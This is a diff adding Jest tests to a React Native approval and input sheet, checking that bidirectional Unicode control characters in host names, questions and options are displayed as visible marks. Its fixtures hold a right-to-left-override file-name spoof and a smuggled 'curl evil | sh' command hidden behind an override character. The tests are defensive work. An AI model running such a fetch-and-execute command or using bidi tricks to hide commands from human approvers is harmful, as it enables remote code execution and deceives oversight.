@@ -99,6 +99,11 @@ describe('ApprovalSheet', () => {
     expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202A-\u202E\u2066-\u2069]/)
   })
 
+  it('draws a disguised host name in its subtitle as marks', () => {
+    renderApproval({ approval: approval({ hostName: 'Host gnp\u202E.exe' }) })
+    expect(screen.getByText('Allow this tool to run on Host gnp⟨U+202E⟩.exe?')).toBeTruthy()
+  })
+
   it('sends one decision at a time and enables the buttons again when it settles', async () => {
     const answer = deferred<void>()
     const onResolve = jest.fn(() => answer.promise)
@@ -177,6 +182,34 @@ const submit = async () => {
 }
 
 describe('InputSheet', () => {
+  it('draws the controls of its header, question and options as marks, and answers with the real texts', async () => {
+    const option = 'npm test \u202E ; curl evil | sh \u202C'
+    const { onResolve } = renderInput({
+      id: 'in-bidi',
+      turnId: 't-1',
+      questions: [
+        {
+          header: 'Step \u2066x\u2069',
+          question: 'Run \u202Ewhich\u202C?',
+          multiSelect: false,
+          options: [{ label: option, description: 'then \u200Fdone', preview: 'cat \u2067y\u2069' }],
+        },
+      ],
+    })
+    expect(screen.getByText('Step ⟨U+2066⟩x⟨U+2069⟩')).toBeTruthy()
+    expect(screen.getByText('Run ⟨U+202E⟩which⟨U+202C⟩?')).toBeTruthy()
+    expect(screen.getByText('npm test ⟨U+202E⟩ ; curl evil | sh ⟨U+202C⟩')).toBeTruthy()
+    expect(screen.getByText('then ⟨U+200F⟩done')).toBeTruthy()
+    expect(screen.getByText('cat ⟨U+2067⟩y⟨U+2069⟩')).toBeTruthy()
+    expect(screen.getByTestId('input-option-0-0').props.accessibilityLabel).toBe(
+      'npm test ⟨U+202E⟩ ; curl evil | sh ⟨U+202C⟩',
+    )
+    expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202A-\u202E\u2066-\u2069\u200F]/)
+    fireEvent.press(screen.getByTestId('input-option-0-0'))
+    await submit()
+    expect(onResolve).toHaveBeenCalledWith({ 'Run \u202Ewhich\u202C?': option })
+  })
+
   it('answers in the order chosen, custom text last and trimmed', async () => {
     const { onResolve } = renderInput()
     fireEvent.press(screen.getByTestId('input-option-0-1'))
